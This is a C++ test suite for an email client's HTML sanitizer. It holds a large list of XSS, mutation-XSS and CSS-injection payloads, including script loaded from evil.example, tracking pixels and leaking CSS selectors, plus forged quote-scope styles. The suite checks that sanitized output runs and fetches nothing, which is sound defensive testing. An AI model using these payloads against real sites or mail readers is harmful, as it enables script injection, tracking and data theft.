// Hostile message HTML: whatever goes in, what comes out can run nothing and fetch nothing, and cleaning it again
// changes nothing.

#include <gtest/gtest.h>

#include <algorithm>
#include <set>
#include <string>
#include <vector>

#include "quillpost/mime/compose_html.hpp"
#include "quillpost/mime/html_document.hpp"
#include "quillpost/mime/message_html.hpp"
#include "test_support.hpp"

namespace quillpost::mime {
namespace hostile_html_test {

std::string lower(std::string_view text) {
    std::string out(text);
    std::transform(out.begin(), out.end(), out.begin(), [](unsigned char c) { return std::tolower(c); });
    return out;
}

// The scheme a browser would read, found independently of the code under test.
std::string scheme_of(std::string_view value) {
    std::string cleaned;
    for (char c : value) {
        if (c != '\t' && c != '\n' && c != '\r') cleaned += c;
    }
    std::size_t start = 0;
    while (start < cleaned.size() && static_cast<unsigned char>(cleaned[start]) <= 0x20) ++start;
    std::string rest = lower(cleaned.substr(start));
    std::size_t colon = rest.find(':');
    if (colon == std::string::npos) return {};
    std::string scheme = rest.substr(0, colon);
    if (scheme.empty() || !std::isalpha(static_cast<unsigned char>(scheme[0]))) return {};
    for (char c : scheme) {
        if (!std::isalnum(static_cast<unsigned char>(c)) && c != '+' && c != '-' && c != '.') return {};
    }
    return scheme;
}

void expect_inert_css(std::string_view css, const std::string& context) {
    const std::string text = lower(css);
    for (std::string_view bad : {"url(", "expression", "@import", "@font-face", "image-set", "var(", "attr(", "env(",
                                 "behavior", "binding", "<", "position:"}) {
        EXPECT_EQ(text.find(bad), std::string::npos) << "css has " << bad << " in: " << css << "\nfrom " << context;
    }
    // An escape could spell any of the above: none may stand for a letter, "(" or "@".
    for (std::size_t at = text.find('\\'); at != std::string::npos; at = text.find('\\', at + 2)) {
        std::size_t end = at + 1;
        while (end < text.size() && end < at + 7 && std::isxdigit(static_cast<unsigned char>(text[end]))) ++end;
        if (end == at + 1) {
            const char escaped = at + 1 < text.size() ? text[at + 1] : '\0';
            EXPECT_TRUE(!std::isalpha(static_cast<unsigned char>(escaped)) && escaped != '(' && escaped != '@')
                << css << "\nfrom " << context;
            continue;
        }
        const unsigned long code_point = std::stoul(std::string(text.substr(at + 1, end - at - 1)), nullptr, 16);
        EXPECT_TRUE(code_point >= 0x80 ||
                    (!std::isalpha(static_cast<int>(code_point)) && code_point != '(' && code_point != '@'))
            << css << "\nfrom " << context;
    }
}

constexpr std::string_view kScopeAttribute = "data-quillpost-quoted-scope";

bool is_scope_value(std::string_view value) {
    return value.size() == 64 && std::all_of(value.begin(), value.end(),
                                             [](char c) { return (c >= '0' && c <= '9') || (c >= 'a' && c <= 'f'); });
}

// A quote's wrapper: a div at the top of the output or of a quoted block, with a scope value and the div that
// stands for the quoted html element as its only child.
bool is_own_wrapper(const html::Node& node, const html::Node& root) {
    const std::string* scope = node.attribute(kScopeAttribute);
    const html::Node* child = node.first_child();
    return node.is_html("div") && scope != nullptr && is_scope_value(*scope) &&
           (node.parent() == &root || node.parent()->is_html("blockquote")) && child != nullptr &&
           child == node.last_child() && child->is_html("div") && child->has_attribute("data-quillpost-quoted-html");
}

// Every selector of compose CSS starts with the scope of one of the output's own wrappers and then a descendant
// combinator, so that no rule reaches outside its quote.
void expect_scoped_css(std::string_view css, const std::set<std::string>& scopes, const std::string& context) {
    auto skip_string = [&](std::size_t at) {
        const char quote = css[at];
        for (++at; at < css.size() && css[at] != quote; ++at) {
            if (css[at] == '\\') ++at;
        }
        return at;
    };
    auto check_selector = [&](std::string_view selector) {
        const bool scoped = std::any_of(scopes.begin(), scopes.end(), [&](const std::string& hex) {
            const std::string prefix = "[" + std::string(kScopeAttribute) + "=\"" + hex + "\"] ";
            return selector.starts_with(prefix) && selector.size() > prefix.size() &&
                   std::string_view("+>~|").find(selector[prefix.size()]) == std::string_view::npos;
        });
        EXPECT_TRUE(scoped) << selector << " in " << css << "\nfrom " << context;
    };
    std::size_t at = 0;
    while (at < css.size()) {
        if (css[at] == '}') {  // the end of an @media block
            ++at;
            continue;
        }
        const std::size_t start = at;
        int depth = 0;
        std::vector<std::size_t> commas;
        for (; at < css.size() && !(css[at] == '{' && depth == 0); ++at) {
            if (css[at] == '"' || css[at] == '\'') at = skip_string(at);
            if (css[at] == '(' || css[at] == '[') ++depth;
            if (css[at] == ')' || css[at] == ']') --depth;
            if (css[at] == ',' && depth == 0) commas.push_back(at);
        }
        const std::string_view prelude = css.substr(start, at - start);
        ++at;
        if (prelude.starts_with("@media")) continue;
        std::size_t from = start;
        commas.push_back(start + prelude.size());
        for (std::size_t comma : commas) {
            check_selector(css.substr(from, comma - from));
            from = comma + 1;
        }
        for (; at < css.size() && css[at] != '}'; ++at) {
            if (css[at] == '"' || css[at] == '\'') at = skip_string(at);
        }
        ++at;
    }
}

// Walks the output as a browser would read it and checks every node against the lists that bind the output.
void expect_inert(const std::string& output, const SanitizerConfig& config, bool data_images,
                  const std::string& input) {
    html::Document fragment = html::parse_fragment(output);
    html::Node& root = fragment.root();
    std::set<std::string> scopes;
    for (html::Node* node = root.next_in(&root); node != nullptr; node = node->next_in(&root)) {
        if (node->is_element() && is_own_wrapper(*node, root)) scopes.insert(*node->attribute(kScopeAttribute));
    }
    for (html::Node* node = root.next_in(&root); node != nullptr; node = node->next_in(&root)) {
        ASSERT_NE(node->type(), html::NodeType::Comment) << output << "\nfrom " << input;
        if (!node->is_element()) continue;
        ASSERT_EQ(node->ns(), html::Namespace::Html) << output << "\nfrom " << input;
        if (node->name() == "style") {
            // Our own style element only: at the top, or heading a quoted block.
            EXPECT_TRUE(node->parent() == &root || node->parent()->is_html("blockquote")) << output;
            expect_inert_css(node->text_content(), input);
            if (!data_images) expect_scoped_css(node->text_content(), scopes, input);
            continue;
        }
        EXPECT_TRUE(config.elements.contains(node->name())) << node->name() << " in " << output << "\nfrom " << input;
        for (const html::Attribute& attribute : node->attributes()) {
            const std::string& name = attribute.name;
            auto listed = config.element_attributes.find(node->name());
            const bool allowed = config.generic_attributes.contains(name) ||
                                 (listed != config.element_attributes.end() && listed->second.contains(name)) ||
                                 (node->name() == "a" && (name == "rel" || name == "target")) ||
                                 (name == kScopeAttribute && is_own_wrapper(*node, root));
            EXPECT_TRUE(allowed) << name << " on " << node->name() << " in " << output << "\nfrom " << input;
            EXPECT_FALSE(name.starts_with("on")) << output;
            if (name == "style") expect_inert_css(attribute.value, input);
            if (name == "href" || name == "src" || name == "cite") {
                const std::string scheme = scheme_of(attribute.value);
                const bool data_image = data_images && name == "src" && attribute.value.starts_with("data:image/") &&
                                        attribute.value.find(";base64,") != std::string::npos;
                EXPECT_TRUE(scheme.empty() || scheme == "http" || scheme == "https" || scheme == "mailto" ||
                            scheme == "cid" || data_image)
                    << name << "=" << attribute.value << " in " << output << "\nfrom " << input;
                // The display never loads a remote image: a src is an embedded copy or nothing.
                if (data_images && name == "src") {
                    EXPECT_TRUE(data_image) << output << "\nfrom " << input;
                }
            }
        }
    }
}

// Script in every form the lists could let through, URLs in every kept attribute, foreign content, CSS tricks and
// markup that changes shape when read again.
const char* const kHostile[] = {
    "<script>alert(1)</script>",
    "<SCRIPT SRC=//evil.example/x.js></SCRIPT>",
    "<scr<script>ipt>alert(1)</scr</script>ipt>",
    "<img src=x onerror=alert(1)>",
    "<img src=x OnError=alert(1) onload  =  alert(2)>",
    "<img/src=x/onerror=alert(1)>",
    "<body onload=alert(1)><p>x</p></body>",
    "<div onmouseover=\"alert(1)\" style=\"width:100%;height:100%\">x</div>",
    "<a href=\"javascript:alert(1)\">x</a>",
    "<a href=\"JaVaScRiPt:alert(1)\">x</a>",
    "<a href=\" \x01 javascript:alert(1)\">x</a>",
    "<a href=\"java&#x09;script:alert(1)\">x</a>",
    "<a href=\"java\nscript:alert(1)\">x</a>",
    "<a href=\"&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)\">x</a>",
    "<a href=\"&#x6A;avascript&colon;alert(1)\">x</a>",
    "<a href=\"data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==\">x</a>",
    "<a href=\"vbscript:msgbox(1)\">x</a>",
    "<a href=\"https://ok.example/\" target=\"_top\" formaction=\"javascript:alert(1)\">x</a>",
    "<img src=\"javascript:alert(1)\">",
    "<img src=\"data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+\">",
    "<img src=\"https://tracker.example/pixel.gif\" width=1 height=1>",
    "<img src=\"//tracker.example/pixel.gif\">",
    "<img srcset=\"https://tracker.example/a.png 1x\" src=cid:none>",
    "<img src=\"http://tracker.example/p.gif\" style=\"background:url(https://tracker.example/b.gif)\">",
    "<blockquote cite=\"javascript:alert(1)\">q</blockquote>",
    "<q cite=\"data:text/html,x\">q</q>",
    "<del cite=\"vbscript:x\">d</del><ins cite=\"javascript:x\">i</ins>",
    "<area href=\"javascript:alert(1)\"><map><area href=javascript:alert(2)></map>",
    "<table background=\"javascript:alert(1)\"><tr><td background=\"https://t.example/x.png\">x</td></tr></table>",
    "<iframe src=\"https://evil.example/\"></iframe><iframe srcdoc=\"<script>alert(1)</script>\"></iframe>",
    "<object data=\"x.swf\"></object><embed src=\"x.swf\"><applet code=x></applet>",
    "<form action=\"https://evil.example/\"><input name=p><button formaction=javascript:alert(1)>go</button></form>",
    "<video src=x onerror=alert(1)></video><audio src=x><source src=y></audio><picture><source srcset=z></picture>",
    "<link rel=stylesheet href=\"https://evil.example/x.css\"><meta http-equiv=refresh content=\"0;url=javascript:x\">",
    "<base href=\"https://evil.example/\"><a href=\"x\">x</a>",
    "<svg onload=alert(1)><script>alert(2)</script></svg>",
    "<svg><a xlink:href=\"javascript:alert(1)\"><text x=20 y=20>x</text></a></svg>",
    "<svg><animate onbegin=alert(1) attributeName=x dur=1s>",
    "<svg><set attributeName=href to=javascript:alert(1) /><a><text>x</text></a></svg>",
    "<svg><foreignObject><iframe src=javascript:alert(1)></iframe></foreignObject></svg>",
    "<svg><style><img src=x onerror=alert(1)></style></svg>",
    "<svg></p><style><a id=\"</style><img src=1 onerror=alert(1)>\">",
    "<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>",
    "<math><maction actiontype=statusline xlink:href=javascript:alert(1)>x</maction></math>",
    "<math href=\"javascript:alert(1)\">x</math>",
    "<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>",
    "<math><mi><mglyph><svg><mtext><style><path id=\"</style><img onerror=alert(1) src>\">",
    "<noscript><p title=\"</noscript><img src=x onerror=alert(1)>\"></noscript>",
    "<title><img src=x onerror=alert(1)></title>",
    "<textarea><img src=x onerror=alert(1)></textarea>",
    "<xmp><img src=x onerror=alert(1)></xmp>",
    "<noembed><img src=x onerror=alert(1)></noembed><noframes><img src=x onerror=alert(1)></noframes>",
    "<plaintext><img src=x onerror=alert(1)>",
    "<template><img src=x onerror=alert(1)></template>",
    "<!--><img src=x onerror=alert(1)>-->",
    "<!-- --!><img src=x onerror=alert(1)> -->",
    "<![CDATA[><img src=x onerror=alert(1)>]]>",
    "<p title=\"</p><img src=x onerror=alert(1)>\">x</p>",
    "<img alt=\"`<img src=x onerror=alert(1)>`\">",
    "<a><table><a href=javascript:alert(1)>x</a></table></a>",
    "<b><table><td><b id=x onclick=alert(1)>y</b></td></table></b>",
    "<p><object><p>nested</p></object></p>",
    "<div style=\"width: expression(alert(1))\">x</div>",
    "<div style=\"background:url(javascript:alert(1))\">x</div>",
    "<div style=\"background:url('https://tracker.example/x.png')\">x</div>",
    "<div style=\"background:u\\rl(https://tracker.example/x.png)\">x</div>",
    "<div style=\"background:\\75\\72\\6c(https://tracker.example/x.png)\">x</div>",
    "<div style=\"background:u/**/rl(https://tracker.example/x.png)\">x</div>",
    "<div style=\"background-image:image-set('https://t.example/x.png' 1x)\">x</div>",
    "<div style=\"-moz-binding:url(x.xml#xss);behavior:url(x.htc)\">x</div>",
    "<div style=\"color:red;}</style><script>alert(1)</script>\">x</div>",
    "<div style=\"font-family:'</style><script>alert(1)</script>'\">x</div>",
    "<div style=\"position:fixed;top:0;left:0;z-index:9999\">overlay</div>",
    "<div style=\"width:calc(1px + var(--x))\">x</div>",
    "<div style=\"list-style:url(https://t.example/x.png)\">x</div>",
    "<style>@import url(https://evil.example/x.css);p{color:red}</style><p>x</p>",
    "<style>@import 'https://evil.example/x.css';</style><p>x</p>",
    "<style>@font-face{font-family:x;src:url(https://t.example/f.woff)}</style>",
    "<style>p{background:url(https://t.example/x.png)}div{color:red}</style>",
    "<style>p{color:red}</style><style>*{behavior:url(x.htc)}</style>",
    "<style>a{color:red}</style></style><script>alert(1)</script>",
    "<style>p{font-family:\"</style><script>alert(1)</script>\"}</style>",
    "<style>p{color:red}<\\/style><img src=x onerror=alert(1)></style>",
    "<style>@media screen{@import url(x.css);p{background:url(x)}b{color:red}}</style>",
    "<style media=\"screen{}</style><script>alert(1)</script>\">p{color:red}</style>",
    "<style>p{color:red;--x:url(https://t.example/)} q{x:expression(alert(1))}</style>",
    "<style>@\\69mport url(x.css);p{color:red}</style>",
    "<style>p{width:e\\78pression(alert(1))}</style>",
    "<style>p{color:red}@charset \"utf-8\";@namespace x url(y);@page{margin:0}</style>",
    "<style>a[href^=\"http\"]{background:url(https://t.example/?leak)}</style>",
    "<style>:has(a){color:red}p:is(:hover){cursor:url(x)}</style>",
    "<html style=\"background:url(https://t.example/x.png)\" bgcolor=\"red;background:url(x)\"><body "
    "text=\"#fff}</style><script>alert(1)</script>\"><p>x</p></body></html>",
    "<div class=\"x\" id=\"y\" data-evil=\"1\" srcdoc=\"<script>alert(1)</script>\" background=x.png>x</div>",
    "<span title=\"&quot;&gt;&lt;script&gt;alert(1)&lt;/script&gt;\">x</span>",
    "<font face=\"x\" color=\"red\" style=\"font-size:100px\" onclick=x>f</font>",
    "<details open ontoggle=alert(1)><summary>s</summary></details>",
    "<a href=\"https://ok.example/\" ping=\"https://t.example/\">x</a>",
    "<img src=\"cid:missing\" usemap=#m><map name=m><area shape=rect coords=0,0,1,1 href=javascript:alert(1)></map>",
    "<blockquote data-quillpost-quoted=\"true\"><script>alert(1)</script><img src=x onerror=alert(1)>"
    "<style>p{background:url(x)}</style></blockquote>",
    "<blockquote data-quillpost-quoted data-quillpost-quote-index=0><a href=javascript:alert(1)>q</a></blockquote>",
    "<div data-quillpost-quoted-scope=\"x\" onclick=alert(1)><blockquote data-quillpost-quoted>"
    "<style>body{margin:0}[data-quillpost-quoted-scope=\"x\"] ~ *{display:none}</style></blockquote></div>",
    // Found by fuzzing: a "<" spelled as an escape in an identifier, and leading white space.
    "<style>p{color:red}@media scree<p>n{b{color:blue}}</g src=r:red\">x</p>",
    "<html bgcolor=\"x\"><body text=<font class=c>x</font></body></html>",
    "<i<onerror=alert(1)><mtext> scost-quote-indextemplate>)>",
    "<{color:rea hresummaryf=\"ja<style>p{color:reva<!--(crtfoot shc,r",
    "<style>p{font-family:\\90 \\fdd0 \"\\9f \\10fffe\"}</style><p style=\"font-family:\\85 x\">x</p>",
    "<a<math> href=\"java*script:alert(1)\">x</a><img src=cid:a>",
    "\xC0\xBCscript\xC0\xBE<p>\xFF\xFE</p>\x00<img src=x\x00 onerror=alert(1)>",
};

TEST(HostileHtml, DisplayOutputRunsAndFetchesNothingAndIsStable) {
    const SanitizerConfig config = display_sanitizer_config();
    for (const char* input : kHostile) {
        SanitizedHtml once = sanitize_message_html(input, {}, {});
        expect_inert(once.html, config, true, input);
        SanitizedHtml twice = sanitize_message_html(once.html, {}, {});
        EXPECT_EQ(twice.html, once.html) << "from " << input;
    }
}

// Misnested runs of formatting tags (found by fuzzing) that the parser reopens in every paragraph: the text
// written for them takes more than a few re-readings to settle, and sanitising it again changed it.
TEST(HostileHtml, MisnestedFormattingRunsSettle) {
    const std::string input = testing::fixture("misnested_formatting.html");
    ASSERT_FALSE(input.empty());
    SanitizedHtml once = sanitize_message_html(input, {}, {});
    ASSERT_FALSE(once.shown_as_text);
    expect_inert(once.html, display_sanitizer_config(), true, "misnested");
    EXPECT_EQ(sanitize_message_html(once.html, {}, {}).html, once.html);
    const std::vector<std::string> ids = {"a"};
    const std::string quoted = sanitize_compose_html(input, ids);
    EXPECT_EQ(sanitize_compose_html(quoted, ids), quoted);
    // Short enough to be read without the bounds, and past them once a quote's wrappers are around it: the bounds
    // hold for short text as well, so the quote reads back as written.
    const std::string short_quote = testing::fixture("quoted_misnested.html");
    ASSERT_FALSE(short_quote.empty());
    const std::string wrapped = sanitize_compose_html(short_quote, ids);
    EXPECT_NE(wrapped.find("data-quillpost-quoted-scope"), std::string::npos);
    EXPECT_EQ(sanitize_compose_html(wrapped, ids), wrapped);
    SanitizedHtml shown = sanitize_message_html(short_quote, {}, {});
    EXPECT_EQ(sanitize_message_html(shown.html, {}, {}).html, shown.html);
}

// Markup that nests as deep as the parser's bound allows: a quote with styles is read again below its three wrapper
// divs, which take three levels of that bound, and a second sanitise lost its deepest elements (a misnested run
// that nests a level deeper with each repetition lost a <u> so) unless the quote settled below them. A start tag
// dropped there leaves its end tag to close a wrapper, after which the wrappers were no longer found and the rules
// got a second scope in front of the first.
TEST(HostileHtml, QuotesNestedToTheBoundReadBackBelowTheirWrappers) {
    std::string misnested_run;
    for (int i = 0; i < 400; ++i) misnested_run += "<a href=\"https://x.example/\"><b><i><u>x</a>";
    std::string deep_divs;
    for (int i = 0; i < 520; ++i) deep_divs += "<div>";
    const std::vector<std::string> ids = {"a"};
    for (const std::string& body :
         {misnested_run, deep_divs + "x<u>y</u>", "<blockquote>" + deep_divs.substr(50) + "</blockquote><dd>x"}) {
        const std::string input = "<style>p{color:red}</style>" + body;
        const std::string quoted = sanitize_compose_html(input, ids);
        ASSERT_NE(quoted.find("data-quillpost-quoted-scope"), std::string::npos);
        const std::string twice = sanitize_compose_html(quoted, ids);
        EXPECT_TRUE(twice == quoted) << body.substr(0, 60);
        EXPECT_EQ(twice.find("\"] [data-quillpost-quoted-scope"), std::string::npos) << body.substr(0, 60);
        const std::string draft = "<p>mine</p><blockquote data-quillpost-quoted=\"true\">" + input + "</blockquote>";
        const std::string saved = mark_quoted_html(mark_quoted_html(draft, ids), ids);
        EXPECT_TRUE(mark_quoted_html(saved, ids) == saved) << body.substr(0, 60);
    }
    // A quoted block deep in a draft: its content, and its wrappers where they fit, stand below the block; a save
    // that cut them there found no wrappers at the next one and scoped the rules again.
    for (const int depth : {500, 507, 509, 511}) {
        std::string draft;
        for (int i = 0; i < depth; ++i) draft += "<span>";
        draft += "<blockquote data-quillpost-quoted=\"true\"><style>u s{color:red}</style><p><u><s>x</s></u></p>";
        const std::string saved = mark_quoted_html(mark_quoted_html(draft, ids), ids);
        EXPECT_TRUE(mark_quoted_html(saved, ids) == saved) << depth;
        EXPECT_EQ(saved.find("\"] [data-quillpost-quoted-scope"), std::string::npos) << depth;
    }
}

// A link inside a link in lists nested in lists (found by fuzzing): each reading moves the inner link one level, so
// the text takes as many readings to settle as the lists are deep, more than a fixed 16. It settles within the rounds
// its length allows, or is written as its text; either way a second sanitise changes nothing.
TEST(HostileHtml, LinksInLinksInNestedListsSettle) {
    const std::vector<std::string> ids = {"a"};
    for (const int depth : {67, 120}) {
        std::string input = "<a href=x><li><ul>";
        for (int i = 0; i < depth; ++i) input += "<li><ul>";
        input += "<b><a href=\"https://x.example/\">x";
        const SanitizedHtml once = sanitize_message_html(input, {}, {});
        EXPECT_TRUE(sanitize_message_html(once.html, {}, {}).html == once.html) << depth;
        if (depth == 67) EXPECT_FALSE(once.shown_as_text);
        const std::string quoted = sanitize_compose_html(input, ids);
        EXPECT_TRUE(sanitize_compose_html(quoted, ids) == quoted) << depth;
        const std::string saved = mark_quoted_html(mark_quoted_html(input, ids), ids);
        EXPECT_TRUE(mark_quoted_html(saved, ids) == saved) << depth;
    }
}

// In a long document the parser reads svg, math and select as ordinary HTML (see the nesting cap): what they held
// then meets the lists as HTML and must still come out inert.
TEST(HostileHtml, LongDocumentsWithForeignContentStayInert) {
    std::string padding;
    for (int i = 0; i < 600; ++i) padding += "<i>x</i>";
    const SanitizerConfig display = display_sanitizer_config();
    const SanitizerConfig compose = compose_sanitizer_config(true);
    const std::vector<std::string> ids = {"a"};
    for (const char* tail : {"<svg><a href=\"javascript:alert(1)\" xlink:href=\"javascript:alert(2)\">x</a></svg>",
                             "<svg><image href=\"https://t.example/x.png\"/><style>p{background:url(x)}</style></svg>",
                             "<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>",
                             "<svg></p><style><a id=\"</style><img src=1 onerror=alert(1)>\">",
                             "<select><iframe><img src=x onerror=alert(1)></iframe><title></select><script>x</script>",
                             "<svg><script>alert(1)</script><foreignObject><form><button formaction=javascript:x>"}) {
        const std::string input = padding + tail;
        SanitizedHtml once = sanitize_message_html(input, {}, {});
        expect_inert(once.html, display, true, tail);
        EXPECT_EQ(sanitize_message_html(once.html, {}, {}).html, once.html) << tail;
        const std::string quoted = sanitize_compose_html(input, ids);
        expect_inert(quoted, compose, false, tail);
        EXPECT_EQ(sanitize_compose_html(quoted, ids), quoted) << tail;
    }
}

TEST(HostileHtml, DisplayEmbedsOwnImagesAndRasterDataImagesOnly) {
    std::vector<InlineImage> inline_images = {InlineImage{"a", "image/png", "png"}};
    const std::string input =
        "<img src=cid:a onerror=alert(1)><img src='DATA:Image/PNG;Base64,AAAA'>"
        "<img src='data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+'><img src='data:image/gif,GIF89a'>"
        "<img src='data:image/jpeg;base64,AA\"AA'><a href='data:image/png;base64,AAAA'>x</a>";
    SanitizedHtml result = sanitize_message_html(input, {}, std::move(inline_images));
    expect_inert(result.html, display_sanitizer_config(), true, input);
    EXPECT_EQ(result.html,
              "<img src=\"data:image/png;base64,cG5n\"><img src=\"data:image/png;base64,AAAA\"><img><img><img><a "
              "rel=\"noopener noreferrer\" target=\"_self\">x</a>");
}

TEST(HostileHtml, ComposeOutputRunsAndFetchesNothingAndIsStable) {
    const std::vector<std::string> ids = {"a", "none"};
    const SanitizerConfig compose = compose_sanitizer_config(true);
    SanitizerConfig either = compose;
    // The editor text may carry the quote marker attributes beside the compose lists.
    either.element_attributes["blockquote"].insert("data-quillpost-quoted");
    for (const auto& [name, attributes] : editor_sanitizer_config(true).element_attributes) {
        either.element_attributes[name].insert(attributes.begin(), attributes.end());
    }
    for (const char* input : kHostile) {
        const std::string quoted = sanitize_compose_html(input, ids);
        expect_inert(quoted, compose, false, input);
        EXPECT_EQ(sanitize_compose_html(quoted, ids), quoted) << "from " << input;

        const std::string draft = mark_quoted_html(input, ids);
        expect_inert(draft, either, false, input);
        EXPECT_EQ(draft.find("data-quillpost-quote-index"), std::string::npos) << draft;
        EXPECT_EQ(mark_quoted_html(draft, ids), draft) << "from " << input;

        const std::string reply =
            "<p>mine</p><blockquote data-quillpost-quoted=\"true\">" + std::string(input) + "</blockquote><p>after</p>";
        const std::string marked = mark_quoted_html(reply, ids);
        expect_inert(marked, either, false, reply);
        EXPECT_EQ(mark_quoted_html(marked, ids), marked) << "from " << reply;
    }
}

// Pasted or received HTML that names the scope of another quote, claims it with a wrapper of its own, or reaches
// past a scope with a sibling combinator: every rule stays inside the quote it came with.
TEST(HostileHtml, QuotesCannotRestyleEachOtherOrTheUsersText) {
    const std::vector<std::string> ids;
    const std::string victim = sanitize_compose_html("<style>p{color:blue}</style><p>theirs</p>", ids);
    const std::size_t at = victim.find(std::string(kScopeAttribute) + "=\"");
    ASSERT_NE(at, std::string::npos);
    const std::string victim_hex = victim.substr(at + kScopeAttribute.size() + 2, 64);
    const std::string victim_scope = "[" + std::string(kScopeAttribute) + "=\"" + victim_hex + "\"]";
    auto wrapper = [](std::string_view hex, std::string_view body) {
        return "<div " + std::string(kScopeAttribute) + "=\"" + std::string(hex) +
               "\"><div data-quillpost-quoted-html=\"true\"><div data-quillpost-quoted-body=\"true\">" +
               std::string(body) + "</div></div></div>";
    };
    // A wrapper carrying the value, or a rule that starts with it (a rule that names it further on matches nothing:
    // no element but a wrapper carries a scope value).
    auto claims_scope = [&](std::string_view text, std::string_view hex) {
        const std::string scope = "[" + std::string(kScopeAttribute) + "=\"" + std::string(hex) + "\"]";
        for (std::string_view before : {"<style>", "}", ",", "{"}) {
            if (text.find(std::string(before) + scope) != std::string_view::npos) return true;
        }
        return text.find("<div " + std::string(kScopeAttribute) + "=\"" + std::string(hex)) != std::string_view::npos;
    };
    const std::string forged[] = {
        "<style>" + victim_scope + " p{display:none}</style><p>x</p>",
        "<style>" + victim_scope + " p{display:none}</style>" + wrapper(victim_hex, "<p>x</p>"),
        "<style>" + victim_scope + " ~ *{display:none}" + victim_scope + "+p{display:none}</style>" +
            wrapper(victim_hex, "<p>x</p>"),
        "<style>[data-quillpost-quoted-scope=\"x\"] ~ *{display:none}</style>"
        "<div data-quillpost-quoted-scope=\"x\">q</div>",
        "<p>x</p><div><style>" + victim_scope + " p{display:none}</style>" + wrapper(victim_hex, "<p>y</p>") + "</div>",
    };
    const SanitizerConfig compose = compose_sanitizer_config(false);
    for (const std::string& input : forged) {
        const std::string quoted = sanitize_compose_html(input, ids);
        expect_inert(quoted, compose, false, input);
        EXPECT_FALSE(claims_scope(quoted, victim_hex)) << quoted;
        EXPECT_EQ(sanitize_compose_html(quoted, ids), quoted) << input;

        // Side by side in one draft, the victim's quote keeps its rules and nothing else names its scope.
        const std::string draft = "<p>mine</p><blockquote data-quillpost-quoted=\"true\">" + victim +
                                  "</blockquote><blockquote data-quillpost-quoted=\"true\">" + input + "</blockquote>";
        const std::string marked = mark_quoted_html(draft, ids);
        const std::size_t first = marked.find(victim_scope + " p{color:blue;}");
        EXPECT_NE(first, std::string::npos) << marked;
        EXPECT_FALSE(claims_scope(marked.substr(marked.find("</blockquote>")), victim_hex)) << marked;
    }
}

// A quoted style cannot move the user's own text out of view: margins that can be negative and positioning are
// dropped from quotes (from their style attributes and their style sheets) while the rest of the style stays. A
// message shown on its own keeps its margins.
TEST(HostileHtml, QuotedStylesCannotMoveTheUsersText) {
    const std::vector<std::string> ids;
    struct Case {
        std::string declarations;
        std::string kept;  // what the quote keeps of them, empty for nothing
    };
    const std::vector<Case> cases = {
        {"margin-top:-10000px;color:red", "color:red;"},
        {"margin:0 0 -5px 0;color:red", "color:red;"},
        {"margin-left:-1em", ""},
        {"margin:calc(1px - 20px)", ""},
        {"margin-bottom:max(-50%, 0px)", ""},
        {"margin:-.5in", ""},
        {"position:absolute;top:-9000px;color:red", "color:red;"},
        {"position:fixed;left:0", ""},
        {"margin:0 auto 10px;margin-left:5%", "margin:0 auto 10px;margin-left:5%;"},
    };
    for (const Case& c : cases) {
        const std::string attribute = sanitize_compose_html("<p style=\"" + c.declarations + "\">theirs</p>", ids);
        EXPECT_EQ(attribute, c.kept.empty() ? "<p>theirs</p>" : "<p style=\"" + c.kept + "\">theirs</p>")
            << c.declarations;
        const std::string sheet = sanitize_compose_html("<style>p{" + c.declarations + "}</style><p>theirs</p>", ids);
        if (c.kept.empty()) {
            EXPECT_EQ(sheet.find('{'), std::string::npos) << sheet;
        } else {
            EXPECT_NE(sheet.find(" p{" + c.kept + "}</style>"), std::string::npos) << sheet;
        }
        const std::string draft =
            mark_quoted_html("<p>mine</p><blockquote data-quillpost-quoted=\"true\"><p style=\"" + c.declarations +
                                 "\">theirs</p>"
                                 "</blockquote>",
                             ids);
        EXPECT_NE(draft.find("<blockquote data-quillpost-quoted=\"true\">" + attribute + "</blockquote>"),
                  std::string::npos)
            << draft;
    }
    const SanitizedHtml shown = sanitize_message_html("<p style=\"margin-top:-10px\">x</p>", {}, {});
    EXPECT_EQ(shown.html, "<p style=\"margin-top:-10px;\">x</p>");
}

}  // namespace hostile_html_test
}  // namespace quillpost::mime
